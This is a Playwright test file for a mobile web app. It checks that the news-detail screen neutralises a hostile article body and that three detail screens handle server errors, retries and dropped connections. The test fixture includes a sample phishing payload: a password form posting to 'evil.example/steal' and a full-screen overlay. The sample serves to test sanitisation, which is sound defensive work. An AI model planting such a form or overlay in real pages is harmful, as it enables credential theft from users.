/*
 * Gives the app bad server answers through `control.override` and checks what the user can still
 * see and do. One test puts unfriendly HTML into a news record; the loop after it takes three
 * detail screens through an error, a retry and a dropped connection. An override has to be in
 * place before the screen that fetches the record opens. `openFromHome` puts that screen directly
 * above home, and the later stack comparisons count on this.
 */
import type { Page } from '@playwright/test'
import { expect, shell, test, topPage } from './fixtures'

const HOME = '/pages/index/index'
const NEWS = '/fenbao/pages/shou/zxxq'
const POST = '/fenbao/pages/wenzhang/wzxq'
const USER = '/fenbao/pages/wenzhang/yhxx'
const WEB_PAGE = '/subpages/pages/webview/index'

/**
 * Waits for home before pushing `route`, so the stack holds exactly those two, and returns the
 * pushed screen.
 */
async function openFromHome(page: Page, route: string, id: number) {
  await page.goto('/')
  await expect(topPage(page)).toHaveAttribute('data-route', HOME)
  await shell.navigateTo(page, route, { id })
  await expect(topPage(page)).toHaveAttribute('data-route', route)
  return topPage(page)
}

// What a hostile article body tries: a screen-wide overlay over the back button, a password form
// that posts to another host, links that would throw the page stack away, and a picture.
const HOSTILE = `
  <div class="cover van-overlay" style="position: fixed; inset: 0; z-index: 99999; background: rgba(200, 0, 0, 0.9)">全屏覆盖</div>
  <div style="position: sticky; top: 0; z-index: 5000">粘住</div>
  <form action="https://evil.example/steal" method="post">
    <input name="password" type="password" placeholder="请输入密码" />
    <button type="submit">登录</button>
  </form>
  <p><a class="away" href="https://evil.example/">去别处</a></p>
  <p><a class="own" href="/assets/protocol/user.html">本站页面</a></p>
  <p><img src="/media/avatar/1.png" alt="pic" /></p>`

test('an article body cannot cover the screen, collect input or navigate the app away; its pictures show', async ({ page, control }) => {
  await control.override({
    path: 'api/information/info',
    data: { id: 1, title: '行情<b>快讯</b>', category: { name: '行业动态' }, create_time: '2026-12-20', main_content: HOSTILE, like_user: [], is_like: 2, like_num: 0, is_collect: 2 },
  })
  const posted: string[] = []
  // Listens before the screen opens, so that a request made while the article is being drawn is
  // recorded too.
  page.on('request', (r) => {
    if (r.url().includes('evil.example')) posted.push(r.url())
  })
  const screen = await openFromHome(page, NEWS, 1)
  const article = screen.locator('.news-detail__article')
  await expect(article).toContainText('全屏覆盖')

  // No form control is left to type a password into.
  await expect(article.locator('form, input, button, textarea, select')).toHaveCount(0)
  // The picture still loads.
  await expect.poll(() => article.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)

  // The overlay stays inside the article: the back button is what a tap at its place hits.
  const back = screen.locator('.shell-navbar__back')
  const box = (await back.boundingBox())!
  const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.shell-navbar__back') !== null, [box.x + box.width / 2, box.y + box.height / 2])
  expect(hit).toBe(true)
  // The computed style is read, so a position given by the app's stylesheets, for instance through
  // the `van-overlay` class that the body borrows, counts just like an inline one.
  for (const el of await article.locator('div').all()) {
    expect(await el.evaluate((d) => [getComputedStyle(d).position, getComputedStyle(d).zIndex])).not.toContain('fixed')
  }

  // A link to another host opens nothing; one under the app's own address opens the web-page screen.
  await article.locator('a[href="https://evil.example/"]').tap()
  await expect(page.locator('.van-toast', { hasText: '该链接无法打开' })).toBeVisible()
  // The stack is unchanged, so the refused link neither pushed a screen nor replaced the one being
  // read.
  expect(await shell.stack(page)).toEqual([HOME, NEWS])
  await article.locator('a[href="/assets/protocol/user.html"]').tap()
  await expect(topPage(page)).toHaveAttribute('data-route', WEB_PAGE)
  expect(await shell.stack(page)).toEqual([HOME, NEWS, WEB_PAGE])
  await topPage(page).locator('.shell-navbar__back').tap()
  await expect(topPage(page)).toHaveAttribute('data-route', NEWS)

  await back.tap()
  await expect(topPage(page)).toHaveAttribute('data-route', HOME)
  // Compared last, so the record covers the drawing, both link taps and the way back.
  expect(posted).toEqual([])
})

for (const [name, route, path] of [
  ['post detail', POST, 'api/voice/info'],
  ['news detail', NEWS, 'api/information/info'],
  ['user page', USER, 'api/voice/user'],
] as const) {
  test(`the ${name} says so when its record answers 500, and the way back works`, async ({ page, control }) => {
    await control.override({ path, status: 500, code: 500, msg: '服务器开小差了' })
    const screen = await openFromHome(page, route, 3)
    await expect(screen.locator('.record-failed__message')).toHaveText('服务器开小差了')
    // The message stands in place of the record's content, not beside it.
    await expect(screen.locator('.post-card, .news-detail__article, .user-card')).toHaveCount(0)

    // The retry can succeed only once the override is gone. It reloads the record within the same
    // screen, without another navigation.
    await control.clearOverrides()
    await screen.locator('.record-failed__retry').tap()
    await expect(screen.locator('.record-failed')).toHaveCount(0)

    // The second failure has no answer at all, so the text comes from the app and not from a
    // server `msg`.
    await control.override({ path, drop: true })
    await shell.navigateTo(page, route, { id: 3 })
    await expect(topPage(page).locator('.record-failed__message')).toHaveText('网络连接失败，请检查网络')
    await topPage(page).locator('.shell-navbar__back').tap()
    // The route was pushed a second time above the recovered screen, so the stack held three
    // entries; one step back leaves two.
    expect(await shell.stack(page)).toEqual([HOME, route])
  })
}
